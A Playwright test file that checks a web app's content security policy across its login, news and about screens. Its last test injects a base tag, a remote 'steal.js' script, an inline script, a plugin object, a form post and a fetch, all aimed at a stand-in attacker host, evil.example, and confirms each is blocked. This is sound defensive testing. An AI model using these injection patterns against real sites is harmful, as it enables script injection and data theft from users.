import type { Page } from '@playwright/test';

import { ORIGIN as LOCAL_BACKEND_ORIGIN } from '../demo-backend/config';
import { signIn } from './support/app';
import { expect, test } from './support/test';

interface Violation {
  directive: string;
  blocked: string;
}

/**
 * Records every policy violation and console error from the very start of
 * each page load; the returned function reads what has been seen so far.
 */
async function watchPolicy(
  page: Page,
): Promise<() => Promise<{ violations: Violation[]; errors: string[] }>> {
  // Kept in the test process, so these messages add up across page loads, while the violations
  // live on the window and start anew with each document.
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });
  // An init script runs in each new document before the page's own scripts, so violations during
  // start-up are caught as well.
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    (window as { violations?: Violation[] }).violations = seen;
    // Listening on the document in the capture phase sees the event on its way down, before a
    // handler on an inner element could stop it.
    document.addEventListener(
      'securitypolicyviolation',
      (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      true,
    );
  });
  // Reads the window at the moment of the call, not when the recorder was installed. The fallback
  // covers a document where the init script has not run.
  return async () => ({
    violations: await page.evaluate(
      () => (window as { violations?: Violation[] }).violations ?? [],
    ),
    errors,
  });
}

/** A small picture as inline data. */
const DATA_PICTURE =
  'data:image/svg+xml;base64,' +
  Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="20"><rect width="40" height="20" fill="#1e467d"/></svg>',
  ).toString('base64');

test.describe('content security policy', () => {
  test('the page carries the policy for its own backend, and no inline script', async ({
    page,
    request,
  }) => {
    await page.goto('/login');
    await expect(page.locator('app-login')).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain(`connect-src ${LOCAL_BACKEND_ORIGIN};`);
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).toContain("form-action 'none'");

    const html = await (await request.get('/login')).text();
    const scripts = html.match(/<script\b[^>]*>/g) ?? [];
    expect(scripts.length).toBeGreaterThan(0);
    for (const script of scripts) expect(script).toMatch(/\ssrc=/);
    expect(html).not.toMatch(/\son[a-z]+=/i);
    // The style sheet is a plain one, loaded before the code.
    expect(html).toMatch(/<link rel="stylesheet" href="styles-[^"]+\.css"(?: crossorigin)?>/);
    expect(html.indexOf('rel="stylesheet"')).toBeLessThan(html.indexOf('<script'));
    expect(html).not.toContain('media="print"');
  });

  test('every screen works under it', async ({ page, backend }) => {
    const seen = await watchPolicy(page);
    await backend.addRule({
      method: 'GET',
      path: '/news/n101',
      body: {
        _id: 'n101',
        title: 'Con imágenes',
        publishDate: '2026-12-22T09:00:00.000Z',
        likes: [],
        bullet: false,
        summary: '<p>Resumen</p>',
        content:
          `<p><img class="web-picture" src="${LOCAL_BACKEND_ORIGIN}/media/news-app.svg" alt=""></p>` +
          `<p><img class="data-picture" src="${DATA_PICTURE}" alt=""></p>` +
          '<p><a class="mail-link" href="mailto:rrhh@zarvik.example">RRHH</a></p>',
      },
    });
    await signIn(page);
    await expect(page.locator('.category-item')).toHaveCount(7);

    // News: the grid's pictures, an article's pictures over http and inline, a like.
    await page.locator('.category-item').first().locator('.category-anchor').click();
    const grid = page.locator('app-news-listing app-mosaic-content');
    await expect(grid.locator('.mosaic-tile')).toHaveCount(7);
    await expect(grid.locator('app-image-shell.img-loaded').first()).toBeAttached();
    await grid.locator('.mosaic-tile').first().locator('.tile-title').click();
    const details = page.locator('app-news-details');
    await expect(details.locator('.news-title')).toHaveText('Con imágenes');
    for (const picture of ['.web-picture', '.data-picture']) {
      await expect
        .poll(() =>
          details.locator(picture).evaluate((image) => (image as HTMLImageElement).naturalWidth),
        )
        .toBeGreaterThan(0);
    }
    // The seed's item has three likes; the answer of the like brings the fourth.
    await details.locator('.like-control').click();
    await expect(details.locator('.like-control .likes-count')).toHaveText('4');
    await details.locator('ion-back-button').click();
    await page.locator('app-news-listing ion-back-button').click();
    await expect(page).toHaveURL(/\/home$/);

    // The screens behind the other tiles, and the menu's about screen.
    for (const index of [1, 2, 3]) {
      await page.locator('.category-item').nth(index).locator('.category-anchor').click();
      await expect(page).not.toHaveURL(/\/home$/);
      await page.goBack();
      await expect(page).toHaveURL(/\/home$/);
    }
    await page.locator('.icon-logout').click();
    await page.locator('ion-popover').getByText('About').click();
    await expect(page.locator('app-about img')).toBeVisible();
    await expect
      .poll(() =>
        page.locator('app-about img').evaluate((image) => (image as HTMLImageElement).naturalWidth),
      )
      .toBeGreaterThan(0);

    expect(await seen()).toEqual({ violations: [], errors: [] });
  });

  test('blocks an injected base, scripts, plugin and form target', async ({ page }) => {
    const seen = await watchPolicy(page);
    await page.goto('/login');
    await expect(page.locator('app-login')).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const base = document.createElement('base');
      base.href = 'https://evil.example/';
      document.head.prepend(base);
      const remote = document.createElement('script');
      remote.src = 'https://evil.example/steal.js';
      document.body.append(remote);
      const inline = document.createElement('script');
      inline.textContent = 'window.inlineRan = true;';
      document.body.append(inline);
      const plugin = document.createElement('object');
      plugin.data = 'https://evil.example/plugin.swf';
      document.body.append(plugin);
      const form = document.createElement('form');
      form.action = 'https://evil.example/collect';
      form.method = 'post';
      document.body.append(form);
      form.requestSubmit();
      const fetched = await fetch('https://evil.example/collect').then(
        () => 'sent',
        () => 'refused',
      );
      return {
        baseURI: document.baseURI,
        inlineRan: (window as { inlineRan?: boolean }).inlineRan ?? false,
        fetched,
      };
    });
    expect(outcome).toEqual({
      baseURI: expect.not.stringContaining('evil'),
      inlineRan: false,
      fetched: 'refused',
    });
    // Refusals are reported by events, which may come after the code that met them has run.
    await expect
      .poll(async () => new Set((await seen()).violations.map((violation) => violation.directive)))
      .toEqual(
        new Set(['base-uri', 'script-src-elem', 'object-src', 'form-action', 'connect-src']),
      );
    // The blocked form submission went nowhere.
    expect(
      await page.evaluate(() => [location.pathname, !!document.querySelector('app-login')]),
    ).toEqual(['/login', true]);
  });
});
